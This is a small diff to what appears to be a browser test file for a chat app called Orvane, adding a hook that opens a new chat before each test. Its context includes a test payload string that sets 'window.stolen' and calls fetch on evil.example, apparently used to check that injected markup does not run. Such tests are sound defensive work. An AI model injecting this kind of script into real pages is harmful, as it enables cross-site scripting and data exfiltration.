@@ -1,4 +1,4 @@
-import { afterAll, beforeAll, expect, test } from 'vitest'
+import { afterAll, beforeAll, beforeEach, expect, test } from 'vitest'
 import { launchOrvane, type Orvane } from './launch.ts'
 
 let orvane: Orvane
@@ -8,6 +8,7 @@ beforeAll(async () => {
   orvane.page.on('request', (request) => asked.push(request.url()))
 })
 afterAll(() => orvane?.kill())
+beforeEach(() => orvane.page.getByRole('button', { name: 'New chat' }).first().click())
 
 const RUNS = "window.stolen = true; fetch('https://evil.example/')"
 const MARKUP = [
